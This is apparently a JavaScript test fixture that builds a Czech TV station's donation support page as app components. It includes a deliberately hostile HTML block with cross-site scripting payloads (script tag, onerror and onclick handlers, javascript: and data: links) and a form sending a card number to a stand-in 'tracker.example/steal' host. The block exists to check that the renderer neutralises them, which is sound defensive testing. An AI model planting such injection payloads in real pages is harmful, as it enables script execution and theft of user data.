// The support page as page components: one of each kind the app draws, one it does not know (which
// the app skips), hostile markup and addresses the app must not trust, and a strip with an absurd
// aspect ratio.

/** Markup a careless renderer would run or follow: none of it may act in the app. */
const HOSTILE_HTML =
  '<h4>Kontakty</h4>' +
  '<p>Napište nám na <a href="mailto:podpora@lumo.example">podpora@lumo.example</a>, ' +
  'zavolejte na <a href="tel:+420491123456">+420 491 123 456</a> ' +
  'nebo navštivte <a href="http://lumo.example/kontakt">naši kancelář</a>.</p>' +
  '<script>window.__lumoHacked = "script";</script>' +
  '<p><img src="x-broken:obrazek" onerror="window.__lumoHacked = \'onerror\'" alt="">' +
  '<a href="javascript:window.__lumoHacked = \'javascript\'">Vyhrajte iPhone</a> ' +
  '<a href="data:text/html,<script>alert(1)</script>">Ověřit účet</a> ' +
  '<span onclick="window.__lumoHacked = \'onclick\'">Klikněte sem</span></p>' +
  '<iframe src="https://tracker.example/frame"></iframe>' +
  '<form action="https://tracker.example/steal"><input name="karta" value="Číslo karty"></form>';

export function supportPage(urls) {
  const img = (name) => ({ url: urls.image(name) });
  return [
    { type: 'header', header: { title: 'Podpořte Lumo', image: img('support-header.jpg') } },
    { type: 'h1', h1: { value: 'Děkujeme, že se na nás díváte' } },
    {
      type: 'text',
      text: {
        value:
          'Lumo je nezávislá regionální televize. Vysíláme zprávy z Krkonoš a Podkrkonoší, dokumenty, ' +
          'pořady pro děti a přímé přenosy ze sportovních utkání. Bez reklam v pořadech pro děti a bez ' +
          'politického vlivu. Díky vašim příspěvkům můžeme natáčet i tam, kam se jiní nedostanou.',
      },
    },
    {
      type: 'html',
      html: {
        value:
          '<p>Přispět můžete <b>jednorázově</b> nebo <i>pravidelně</i>:</p>' +
          '<ul><li>převodem na účet <b>2801234567/2010</b>, variabilní symbol 2024,</li>' +
          '<li>přes <a href="https://www.lumo.example/podpora">formulář na našem webu</a>,</li>' +
          '<li>dárcovskou SMS ve tvaru <b>DMS LUMO</b> na číslo 87 777.</li></ul>' +
          '<p>Potvrzení o daru pro daňové účely vám rádi pošleme na <a href="mailto:podpora@lumo.example">' +
          'podpora@lumo.example</a>.</p>',
      },
    },
    { type: 'html', html: { value: HOSTILE_HTML } },
    { type: 'image', image: { image: img('support-1.jpg') } },
    // An image the app must not load: the component takes no room.
    { type: 'image', image: { image: { url: 'javascript:alert(1)' } } },
    { type: 'h2', h2: { value: 'Na co vaše peníze půjdou' } },
    {
      type: 'line_gallery',
      lineGallery: {
        images: [img('support-2.jpg'), img('support-3.jpg'), img('support-4.jpg'), img('support-5.jpg')],
      },
    },
    { type: 'h3', h3: { value: 'Lidé z Lumo' } },
    {
      type: 'line_gallery',
      lineGallery: {
        images: [img('support-6.jpg'), img('support-7.jpg'), img('support-8.jpg')],
        aspectRatio: 1,
      },
    },
    { type: 'h2', h2: { value: 'Ze zákulisí' } },
    {
      type: 'full_gallery',
      fullGallery: {
        images: [
          img('support-1.jpg'),
          img('support-2.jpg'),
          img('support-3.jpg'),
          img('support-4.jpg'),
          img('support-5.jpg'),
        ],
      },
    },
    { type: 'h3', h3: { value: 'Naše vysílače' } },
    {
      type: 'line_gallery',
      // Absurd: a strip of this ratio would be a hairline; the app falls back to 4 : 3.
      lineGallery: { images: [img('support-5.jpg'), img('support-4.jpg')], aspectRatio: 1000 },
    },
    { type: 'donation_form', donationForm: { target: 500000 } },
    { type: 'H1', h1: { value: 'Tento nadpis aplikace nezná' } },
    {
      type: 'text',
      text: { value: 'Každá koruna pomáhá. Děkujeme, že jste s námi!' },
    },
  ];
}
